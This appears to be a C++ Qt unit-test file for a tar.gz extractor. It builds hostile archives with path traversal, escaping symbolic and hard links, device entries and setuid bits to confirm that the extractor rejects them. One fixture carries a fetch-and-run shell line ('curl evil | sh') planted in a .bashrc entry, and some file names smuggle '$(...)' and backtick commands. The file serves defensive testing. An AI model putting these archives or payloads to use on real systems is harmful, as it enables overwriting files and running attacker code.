#include "session/tar_gz_extractor.h"

#include <QCoroTask>
#include <QDir>
#include <QDirIterator>
#include <QFile>
#include <QFileInfo>
#include <QMap>
#include <QProcess>
#include <QTemporaryDir>
#include <QTest>
#include <QTimer>
#include <archive.h>
#include <archive_entry.h>
#include <sys/stat.h>

using namespace std::chrono_literals;

namespace {

// One entry of an archive the test writes itself, whatever its name says.
struct Entry
{
    QString name;
    // One of libarchive's AE_IF* values. A hard link keeps AE_IFREG; what marks it is a non-empty
    // hardLink.
    mode_t type = AE_IFREG;
    // Stored only for a regular file that is no hard link; writeArchive() ignores it otherwise.
    QByteArray data;
    QString link;     // symbolic link target
    QString hardLink; // hard link target (an earlier entry's name)
    mode_t permissions = 0644;
};

Entry file(const QString &name, const QByteArray &data, mode_t permissions = 0644)
{
    Entry e;
    e.name = name;
    e.data = data;
    e.permissions = permissions;
    return e;
}

// The execute bits matter: with the default 0644 applied, the folder's owner could not enter it to
// create the files below.
Entry folder(const QString &name)
{
    Entry e;
    e.name = name;
    e.type = AE_IFDIR;
    e.permissions = 0755;
    return e;
}

// The target is free text that nothing checks here. It counts from the link's own folder, so
// "a.txt" in "app/in-link" means app/a.txt.
Entry softLink(const QString &name, const QString &target)
{
    Entry e;
    e.name = name;
    e.type = AE_IFLNK;
    e.link = target;
    return e;
}

// Unlike a symbolic link's target, this one counts from the archive's root: "app/hard-in" names
// "app/a.txt", not "a.txt".
Entry hardLink(const QString &name, const QString &target)
{
    Entry e;
    e.name = name;
    e.hardLink = target;
    return e;
}

// Only a header is written for these, so building the archive needs neither a real device nor the
// rights to make one.
Entry special(const QString &name, mode_t type)
{
    Entry e;
    e.name = name;
    e.type = type;
    return e;
}

// Writes the entries in the given order, which matters because a hard link names an earlier entry.
// An existing file at path is overwritten. Returns false if any step fails.
bool writeArchive(const QString &path, const QList<Entry> &entries)
{
    archive *a = archive_write_new();
    archive_write_add_filter_gzip(a);
    // Stays with plain ustar headers and adds pax ones only where an entry needs them, such as for
    // a very long absolute path.
    archive_write_set_format_pax_restricted(a);
    if (archive_write_open_filename(a, QFile::encodeName(path).constData()) != ARCHIVE_OK) {
        archive_write_free(a);
        return false;
    }
    bool ok = true;
    for (const Entry &e : entries) {
        archive_entry *entry = archive_entry_new();
        archive_entry_set_pathname(entry, e.name.toUtf8().constData());
        archive_entry_set_filetype(entry, e.type);
        archive_entry_set_perm(entry, e.permissions);
        if (!e.link.isEmpty())
            archive_entry_set_symlink(entry, e.link.toUtf8().constData());
        if (!e.hardLink.isEmpty())
            archive_entry_set_hardlink(entry, e.hardLink.toUtf8().constData());
        // The header announces how many bytes follow: 6 for the text "inside", 0 for links,
        // folders and devices, which get no data below.
        archive_entry_set_size(entry,
                               e.type == AE_IFREG && e.hardLink.isEmpty() ? e.data.size() : 0);
        // After a first failure ok stays false and no more headers are written, but the loop still
        // runs on, making and freeing its entries.
        ok = ok && archive_write_header(a, entry) == ARCHIVE_OK;
        if (ok && e.type == AE_IFREG && e.hardLink.isEmpty() && !e.data.isEmpty())
            ok = archive_write_data(a, e.data.constData(), size_t(e.data.size())) == e.data.size();
        archive_entry_free(entry);
    }
    // Close comes first in the expression so that it runs even when ok is already false. It writes
    // out what is still buffered, so its own failure counts too.
    ok = archive_write_close(a) == ARCHIVE_OK && ok;
    archive_write_free(a);
    return ok;
}

// The marker text keeps a missing file from comparing equal to an empty one.
QByteArray readAll(const QString &path)
{
    QFile file(path);
    return file.open(QIODevice::ReadOnly) ? file.readAll() : QByteArray("<missing>");
}

bool writeFile(const QString &path, const QByteArray &data)
{
    QDir().mkpath(QFileInfo(path).path());
    QFile file(path);
    return file.open(QIODevice::WriteOnly | QIODevice::Truncate) && file.write(data) == data.size();
}

// Every path below root, links included, as relative names.
QStringList listing(const QString &root)
{
    QStringList names;
    // System brings in broken links and special files, Hidden the dot files. Links to folders are
    // listed but not entered, so out/earlier shows up as one name without the victim behind it.
    QDirIterator it(root, QDir::AllEntries | QDir::NoDotAndDotDot | QDir::Hidden | QDir::System,
                    QDirIterator::Subdirectories);
    while (it.hasNext())
        names << QDir(root).relativeFilePath(it.next());
    // A folder is read in no fixed order; sorting makes the result comparable with a written list.
    names.sort();
    return names;
}

// waitFor() spins an event loop until the task ends, so timers set by a case go on firing
// meanwhile.
ExtractResult extract(const QString &archive, const QString &out)
{
    return QCoro::waitFor(TarGzExtractor::extract(archive, out));
}

ExtractResult extractFolder(const QString &archive, const QString &out, const QString &folder)
{
    return QCoro::waitFor(TarGzExtractor::extractFolder(archive, out, folder));
}

mode_t modeOf(const QString &path)
{
    struct stat info
    {};
    return ::lstat(QFile::encodeName(path).constData(), &info) == 0 ? info.st_mode & 07777 : 0;
}

// What the download folder held before a folder download: none of it may
// change, whatever the server's archive carries.
struct Bystanders
{
    QString root;
    QMap<QString, QPair<QByteArray, mode_t>> files{
        {"victim.txt", {"victim", 0644}},
        {"other-download/installer.run", {"the real installer", 0644}},
        {"app2/keep.txt", {"keep", 0600}},
        {"appx", {"appx", 0644}},
        {".bashrc", {"alias ls='ls -F'", 0644}},
    };

    bool lay() const
    {
        for (auto it = files.cbegin(); it != files.cend(); ++it) {
            const QString path = root + "/" + it.key();
            if (!writeFile(path, it->first) ||
                ::chmod(QFile::encodeName(path).constData(), it->second) != 0)
                return false;
        }
        return true;
    }
    // Empty when all is as it was; otherwise what changed.
    QString changes() const
    {
        QStringList changed;
        for (auto it = files.cbegin(); it != files.cend(); ++it) {
            const QString path = root + "/" + it.key();
            if (QFileInfo(path).isSymLink() || readAll(path) != it->first ||
                modeOf(path) != it->second)
                changed << it.key();
        }
        QStringList expected{"app2", "other-download"};
        for (auto it = files.cbegin(); it != files.cend(); ++it)
            expected << it.key();
        for (const QString &name : listing(root)) {
            if (name != "app" && !name.startsWith("app/") && !expected.contains(name))
                changed << "new: " + name;
        }
        return changed.join(", ");
    }
};

} // namespace

Q_DECLARE_METATYPE(QList<Entry>)

class TestTarExtract : public QObject
{
    Q_OBJECT
private:
    QTemporaryDir m_dir;

private slots:
    // Two cases below set budgets of 1 ms and 0 ms; without this reset the cases after them would
    // inherit those.
    void init() { TarGzExtractor::setSliceBudget(8ms); }

    void hostileEntriesAreSkipped()
    {
        // out/ is the target; the rest of the temporary folder is "outside".
        const QString base = m_dir.filePath("hostile");
        const QString out = base + "/out";
        const QString outside = base + "/outside";
        QVERIFY(QDir().mkpath(out));
        QVERIFY(writeFile(outside + "/victim", "victim"));
        // Left by an earlier unpacking: a link from inside to outside.
        QVERIFY(QFile::link(outside, out + "/earlier"));

        const QString archive = base + "/hostile.tar.gz";
        QList<Entry> entries;
        entries << folder("app/");
        entries << file("app/a.txt", "inside");
        entries << file("app/run.sh", "#!/bin/sh\n", 0755);
        entries << file("../climb.txt", "climb");
        // One step down and two up: from out/app this arrives at base/climb2.txt, next to out.
        entries << file("app/../../climb2.txt", "climb");
        entries << file(outside + "/absolute.txt", "absolute");
        // Counted from out/app, two steps up is base, so this link would point at base/outside.
        entries << softLink("app/escape", "../../outside");
        entries << softLink("app/absolute-link", outside + "/victim");
        entries << softLink("app/in-link", "a.txt");
        // Goes up to out and down again, so it stays inside: a target is not refused merely for
        // holding "..".
        entries << softLink("app/up-link", "../app/a.txt");
        // Alone inside, but with the next one the pair would climb out.
        entries << softLink("app/dot", ".");
        // Read as text, app/dot/../.. ends at out and looks harmless. But dot is app itself, so
        // the first ".." already leads to out and the second to base.
        entries << softLink("app/via-dot", "dot/../..");
        entries << hardLink("app/hard-in", "app/a.txt");
        entries << hardLink("app/hard-out", "../outside/victim");
        entries << hardLink("app/hard-abs", outside + "/victim");
        // The name holds no ".." and is not absolute; only the link already on disk would carry
        // the file to outside/through-link.txt.
        entries << file("earlier/through-link.txt", "through");
        entries << special("app/char-device", AE_IFCHR);
        entries << special("app/block-device", AE_IFBLK);
        // Making a fifo takes no special rights, so unlike the devices it can be missing
        // afterwards only because it was refused.
        entries << special("app/fifo", AE_IFIFO);
        // Placed after the refused entries to show that unpacking goes on behind them.
        entries << file("app/last.txt", "last");
        QVERIFY(writeArchive(archive, entries));

        const ExtractResult result = extract(archive, out);
        QVERIFY2(result.ok, qPrintable(result.error));

        QCOMPARE(readAll(out + "/app/a.txt"), QByteArray("inside"));
        QCOMPARE(readAll(out + "/app/last.txt"), QByteArray("last"));
        QVERIFY(QFileInfo(out + "/app/run.sh").isExecutable());
        QCOMPARE(QFileInfo(out + "/app/in-link").symLinkTarget(), out + "/app/a.txt");
        QCOMPARE(readAll(out + "/app/up-link"), QByteArray("inside"));
        QVERIFY(QFileInfo(out + "/app/dot").isSymLink());
        QVERIFY(!QFileInfo(out + "/app/hard-in").isSymLink());
        QCOMPARE(readAll(out + "/app/hard-in"), QByteArray("inside"));
        struct stat info
        {};
        // Two names for one inode give a link count of 2; a copy of a.txt would have the same text
        // but a count of 1.
        QCOMPARE(::stat(QFile::encodeName(out + "/app/hard-in").constData(), &info), 0);
        QCOMPARE(int(info.st_nlink), 2);

        const QStringList expected{"app",         "app/a.txt",   "app/dot",
                                   "app/hard-in", "app/in-link", "app/last.txt",
                                   "app/run.sh",  "app/up-link", "earlier"};
        QCOMPARE(listing(out), expected);
        QCOMPARE(listing(outside), QStringList{"victim"});
        QCOMPARE(readAll(outside + "/victim"), QByteArray("victim"));
        // Looks at the level above out as well, where climb.txt and climb2.txt would have landed.
        QCOMPARE(listing(base), QStringList() << "hostile.tar.gz"
                                              << "out"
                                              << "out/app"
                                              << "out/app/a.txt"
                                              << "out/app/dot"
                                              << "out/app/hard-in"
                                              << "out/app/in-link"
                                              << "out/app/last.txt"
                                              << "out/app/run.sh"
                                              << "out/app/up-link"
                                              << "out/earlier"
                                              << "outside"
                                              << "outside/victim");

        // Only the set of names counts here, not the order in which they were refused. Each is
        // reported as the archive spells it.
        QStringList skipped = result.skipped;
        skipped.sort();
        QStringList refused{"../climb.txt",    "app/../../climb2.txt", outside + "/absolute.txt",
                            "app/escape",      "app/absolute-link",    "app/via-dot",
                            "app/hard-out",    "app/hard-abs",         "earlier/through-link.txt",
                            "app/char-device", "app/block-device",     "app/fifo"};
        refused.sort();
        QCOMPARE(skipped, refused);
    }

    // A folder download unpacks only the folder asked for ("app"), whatever
    // else a hostile server packs beside it.
    void folderOnlyTakesItsOwnEntries_data()
    {
        QTest::addColumn<QList<Entry>>("entries");
        QTest::addColumn<QStringList>("unpacked"); // below out/app
        QTest::addColumn<QStringList>("refused");
        const QString abs = m_dir.filePath("folder-only");
        QTest::newRow("entries beside the folder")
            << QList<Entry>{folder("app/"), file("app/a.txt", "inside"),
                            file("victim.txt", "overwritten"),
                            file("other-download/installer.run", "#!/bin/sh\nevil\n", 0755),
                            file(".bashrc", "curl evil | sh")}
            << QStringList{"a.txt"}
            << QStringList{"victim.txt", "other-download/installer.run", ".bashrc"};
        QTest::newRow("beside it before the folder")
            << QList<Entry>{file("victim.txt", "first"), folder("app/"), file("app/a.txt", "in")}
            << QStringList{"a.txt"} << QStringList{"victim.txt"};
        QTest::newRow("climbing out with ..")
            << QList<Entry>{file("app/../victim.txt", "x"), file("../victim.txt", "x"),
                            file("app/sub/../../victim.txt", "x"),
                            file("app/../app2/keep.txt", "x"), file("app/sub/../b.txt", "in")}
            << QStringList{"b.txt"}
            << QStringList{"app/../victim.txt", "../victim.txt", "app/sub/../../victim.txt",
                           "app/../app2/keep.txt"};
        QTest::newRow("absolute names")
            << QList<Entry>{file(abs + "/out/victim.txt", "x"), file("/app/a.txt", "x"),
                            file("app/a.txt", "in")}
            << QStringList{"a.txt"} << QStringList{abs + "/out/victim.txt", "/app/a.txt"};
        QTest::newRow("folder name as a prefix")
            << QList<Entry>{folder("app2/"), file("app2/keep.txt", "x"), file("appx", "x"),
                            file("app.txt", "x"), file("app/a.txt", "in")}
            << QStringList{"a.txt"} << QStringList{"app2/", "app2/keep.txt", "appx", "app.txt"};
        // Inside the download folder, but outside the folder asked for.
        QTest::newRow("symbolic links out")
            << QList<Entry>{file("app/a.txt", "in"), softLink("app/to-victim", "../victim.txt"),
                            softLink("app/to-other", "../other-download"),
                            softLink("app/absolute", abs + "/out/victim.txt"),
                            softLink("app/in", "a.txt")}
            << QStringList{"a.txt", "in"}
            << QStringList{"app/to-victim", "app/to-other", "app/absolute"};
        QTest::newRow("write through a link out")
            << QList<Entry>{softLink("app/dir", "../other-download"),
                            file("app/dir/installer.run", "evil", 0755)}
            << QStringList{"dir", "dir/installer.run"} << QStringList{"app/dir"};
        QTest::newRow("hard links out")
            << QList<Entry>{file("app/a.txt", "in"),
                            hardLink("app/h1", "victim.txt"),
                            hardLink("app/h2", "other-download/installer.run"),
                            hardLink("app/h3", "../victim.txt"),
                            hardLink("app/h4", abs + "/out/victim.txt"),
                            hardLink("app/h5", "app/a.txt")}
            << QStringList{"a.txt", "h5"} << QStringList{"app/h1", "app/h2", "app/h3", "app/h4"};
        QTest::newRow("only beside it") << QList<Entry>{file("victim.txt", "x"), folder("app2/")}
                                        << QStringList{} << QStringList{"victim.txt", "app2/"};
    }
    void folderOnlyTakesItsOwnEntries()
    {
        QFETCH(QList<Entry>, entries);
        QFETCH(QStringList, unpacked);
        QFETCH(QStringList, refused);
        const QString base = m_dir.filePath("folder-only");
        QDir(base).removeRecursively();
        const QString out = base + "/out";
        Bystanders bystanders{out};
        QVERIFY(bystanders.lay());
        QVERIFY(bystanders.changes().isEmpty());
        const QString archive = base + "/app.tar.gz";
        QVERIFY(writeArchive(archive, entries));

        const ExtractResult result = extractFolder(archive, out, "app");
        QVERIFY2(result.ok, qPrintable(result.error));
        QVERIFY2(bystanders.changes().isEmpty(), qPrintable(bystanders.changes()));
        QCOMPARE(listing(out + "/app"), unpacked);
        QStringList skipped = result.skipped;
        skipped.sort();
        refused.sort();
        QCOMPARE(skipped, refused);
    }

    // What the user downloaded keeps its execute bits; set-user-ID,
    // set-group-ID and sticky never survive.
    void folderKeepsOnlyPlainPermissions_data()
    {
        QTest::addColumn<int>("remote");
        QTest::addColumn<int>("local");
        QTest::newRow("plain") << 0644 << 0644;
        QTest::newRow("executable") << 0755 << 0755;
        QTest::newRow("owner only") << 0700 << 0700;
        QTest::newRow("unreadable stays readable to its owner") << 0000 << 0600;
        QTest::newRow("set-user-ID") << 04755 << 0755;
        QTest::newRow("set-group-ID") << 02755 << 0755;
        QTest::newRow("sticky") << 01755 << 0755;
        QTest::newRow("all special bits") << 07777 << 0777;
    }
    void folderKeepsOnlyPlainPermissions()
    {
        QFETCH(int, remote);
        QFETCH(int, local);
        const QString base = m_dir.filePath("modes");
        QDir(base).removeRecursively();
        QVERIFY(QDir().mkpath(base));
        QVERIFY(writeArchive(base + "/m.tar.gz", {file("app/f", "#!/bin/sh\n", mode_t(remote))}));
        const ExtractResult result = extractFolder(base + "/m.tar.gz", base + "/out", "app");
        QVERIFY2(result.ok, qPrintable(result.error));
        QCOMPARE(QString::number(modeOf(base + "/out/app/f"), 8), QString::number(local, 8));
    }

    // A link standing where the folder goes (left there by anyone) would
    // carry every entry elsewhere: the unpacking refuses to start.
    void folderThatIsALinkIsRefused()
    {
        const QString base = m_dir.filePath("folder-link");
        const QString outside = base + "/outside";
        QVERIFY(QDir().mkpath(outside));
        QVERIFY(QDir().mkpath(base + "/out"));
        QVERIFY(QFile::link(outside, base + "/out/app"));
        QVERIFY(writeArchive(base + "/a.tar.gz", {file("app/a.txt", "through")}));
        const ExtractResult result = extractFolder(base + "/a.tar.gz", base + "/out", "app");
        QVERIFY(!result.ok);
        QCOMPARE(listing(outside), QStringList());
    }

    void folderNameMustBeOneName_data()
    {
        QTest::addColumn<QString>("folder");
        QTest::newRow("empty") << "";
        QTest::newRow("dot") << ".";
        QTest::newRow("dot dot") << "..";
        QTest::newRow("two segments") << "a/b";
    }
    void folderNameMustBeOneName()
    {
        QFETCH(QString, folder);
        const QString base = m_dir.filePath("one-name");
        QDir(base).removeRecursively();
        QVERIFY(QDir().mkpath(base + "/out"));
        QVERIFY(writeArchive(base + "/a.tar.gz", {file("x.txt", "x"), file("a/b/c.txt", "c")}));
        const ExtractResult result = extractFolder(base + "/a.tar.gz", base + "/out", folder);
        QVERIFY(!result.ok);
        QCOMPARE(listing(base + "/out"), QStringList());
    }

    // What the server's tar makes: awkward names come back as they were.
    void unpacksWhatTarPacks()
    {
        const QString base = m_dir.filePath("tar");
        const QString source = base + "/src";
        const QStringList names{"my folder/it's here.txt", "my folder/$(touch pwned).txt",
                                "my folder/`id`.txt", "my folder/line\nbreak.txt",
                                "my folder/sub dir/deep.bin"};
        // Each file holds its own name as content, so two files swapped on the way would be
        // noticed.
        for (const QString &name : names)
            QVERIFY(writeFile(source + "/" + name, name.toUtf8()));
        QProcess tar;
        tar.setWorkingDirectory(source);
        // The arguments go to tar without a shell in between, and the working folder keeps the
        // stored names relative.
        tar.start("tar", {"-czf", base + "/packed.tar.gz", "--", "my folder"});
        QVERIFY(tar.waitForFinished(30000));
        QCOMPARE(tar.exitCode(), 0);

        const QString out = base + "/out";
        const ExtractResult result = extract(base + "/packed.tar.gz", out);
        QVERIFY2(result.ok, qPrintable(result.error));
        QVERIFY(result.skipped.isEmpty());
        // Counts files only: five here, although "my folder" and "sub dir" are created too.
        QCOMPARE(result.written, names.size());
        // A line break is no character a file name should carry on any
        // desktop: the last segment is made safe like a downloaded file's.
        for (const QString &name : names) {
            QString local = name;
            // Only the name changes, "line\nbreak.txt" to "line_break.txt"; the content still has
            // the line break, hence the comparison with name.
            local.replace(u'\n', u'_');
            QCOMPARE(readAll(out + "/" + local), name.toUtf8());
        }
        // This file would exist if the $(touch pwned) in a name had been run by a shell working in
        // out.
        QVERIFY(!QFile::exists(out + "/pwned"));
    }

    // The second text is shorter on purpose: written over the first without truncating, the file
    // would read "shorth longer first text".
    void unpackingAgainReplaces()
    {
        const QString base = m_dir.filePath("again");
        const QString archive = base + "/a.tar.gz";
        QVERIFY(QDir().mkpath(base));
        QVERIFY(writeArchive(archive, {file("app/a.txt", "a much longer first text")}));
        QVERIFY(extract(archive, base + "/out").ok);
        QVERIFY(writeArchive(archive, {file("app/a.txt", "short")}));
        QVERIFY(extract(archive, base + "/out").ok);
        QCOMPARE(readAll(base + "/out/app/a.txt"), QByteArray("short"));
    }

    void damagedArchiveFails_data()
    {
        // The word picks the branch in damagedArchiveFails() and names its folder. An unknown word
        // ends in the last branch, which deletes the archive, so a new kind of damage needs a
        // branch of its own.
        QTest::addColumn<QString>("damage");
        QTest::newRow("cut short") << "truncate";
        QTest::newRow("bytes overwritten") << "overwrite";
        QTest::newRow("not gzip at all") << "text";
        QTest::newRow("gzip of no tar") << "gzip-text";
        QTest::newRow("missing file") << "missing";
    }
    void damagedArchiveFails()
    {
        QFETCH(QString, damage);
        const QString base = m_dir.filePath("damaged-" + damage);
        QVERIFY(QDir().mkpath(base));
        const QString archive = base + "/d.tar.gz";
        // Computed bytes are the same in every run. The shift alters the pattern every 32 bytes:
        // byte 1 is 0xEF, byte 32 is 0xE0 ^ 1 = 0xE1.
        QByteArray noise(1 << 20, Qt::Uninitialized);
        for (qsizetype i = 0; i < noise.size(); ++i)
            noise[i] = char((i * 7919) ^ (i >> 5));
        QVERIFY(
            writeArchive(archive, {file("app/first.txt", "first"), file("app/big.bin", noise)}));
        // From here on the name hides the helper file(), so entries have to be made before this
        // line.
        QFile file(archive);
        if (damage == "truncate") {
            QVERIFY(file.resize(file.size() / 2));
        } else if (damage == "overwrite") {
            // WriteOnly alone would empty the file; ReadWrite keeps the bytes around the
            // overwritten part.
            QVERIFY(file.open(QIODevice::ReadWrite));
            file.seek(file.size() / 2);
            file.write(QByteArray(4096, 'X'));
            // Flushes the buffered bytes, so that the extractor reads the damaged file and not the
            // old one.
            file.close();
        } else if (damage == "text") {
            QVERIFY(writeFile(archive, "this is not an archive\n"));
        } else if (damage == "gzip-text") {
            // The gzip layer is intact here, so the failure has to come from reading the content
            // as tar. gzip replaces plain with plain.gz.
            QVERIFY(writeFile(base + "/plain", QByteArray(10000, 'p')));
            QVERIFY(QProcess::execute("gzip", {"-f", base + "/plain"}) == 0);
            // QFile::rename() does not overwrite, so the good archive has to go first.
            QVERIFY(QFile::remove(archive));
            QVERIFY(QFile::rename(base + "/plain.gz", archive));
        } else {
            QVERIFY(QFile::remove(archive));
        }
        const ExtractResult result = extract(archive, base + "/out");
        QVERIFY(!result.ok);
        QVERIFY(!result.error.isEmpty());
    }

    // A big unpacking gives the event loop its turns: a zero timer keeps
    // firing between progress reports instead of only after the end.
    void eventLoopTurnsDuringBigUnpack()
    {
        TarGzExtractor::setSliceBudget(1ms);
        const QString base = m_dir.filePath("big");
        QVERIFY(QDir().mkpath(base));
        QList<Entry> entries;
        QByteArray block(1 << 20, Qt::Uninitialized);
        // The period of 251 does not divide any power of two, so a block put at the wrong place
        // shows up: offset 512 holds 512 % 251 = 10, not 0.
        for (qsizetype i = 0; i < block.size(); ++i)
            block[i] = char(i % 251);
        for (int i = 0; i < 48; ++i)
            entries << file(QStringLiteral("big/file%1.bin").arg(i), block);
        QVERIFY(writeArchive(base + "/big.tar.gz", entries));

        int ticks = 0;
        QTimer ticker;
        ticker.setInterval(0);
        QObject::connect(&ticker, &QTimer::timeout, [&ticks] { ++ticks; });
        ticker.start();
        QList<int> ticksAtProgress;
        qint64 total = 0;
        // Notes the tick count at each report before the end. The final one is left out, since
        // ticks seen only there would prove nothing about the time in between.
        const auto progress = [&](qint64 consumed, qint64 size) {
            total = size;
            if (consumed < size)
                ticksAtProgress << ticks;
        };
        const ExtractResult result =
            QCoro::waitFor(TarGzExtractor::extract(base + "/big.tar.gz", base + "/out", progress));
        ticker.stop();
        QVERIFY2(result.ok, qPrintable(result.error));
        QCOMPARE(result.written, 48);
        QVERIFY(total > 0);
        // Also guards first() and last() below, which must not be called on an empty list.
        QVERIFY2(ticksAtProgress.size() >= 3, qPrintable(QString::number(ticksAtProgress.size())));
        QVERIFY2(ticksAtProgress.last() > ticksAtProgress.first(),
                 "the timer never fired while unpacking");
        QCOMPARE(readAll(base + "/out/big/file47.bin"), block);
    }

    void cancelledWhenTheOwnerGoes()
    {
        TarGzExtractor::setSliceBudget(0ms);
        const QString base = m_dir.filePath("owner");
        QVERIFY(QDir().mkpath(base));
        QList<Entry> entries;
        for (int i = 0; i < 20; ++i)
            entries << file(QStringLiteral("o/f%1.txt").arg(i), QByteArray(1000, 'o'));
        QVERIFY(writeArchive(base + "/o.tar.gz", entries));
        auto *owner = new QObject;
        // The timer can fire only once waitFor() runs the event loop, so the owner is still alive
        // when the extraction is called and goes while it is under way.
        QTimer::singleShot(0, owner, [owner] { delete owner; });
        const ExtractResult result = QCoro::waitFor(TarGzExtractor::extract(
            base + "/o.tar.gz", base + "/out", {}, QPointer<QObject>(owner)));
        QVERIFY(!result.ok);
        // Stopping between two files is enough; how many were written by then is left open.
        QVERIFY(result.written < 20);
    }
};

QTEST_GUILESS_MAIN(TestTarExtract)
#include "tst_tar_extract.moc"
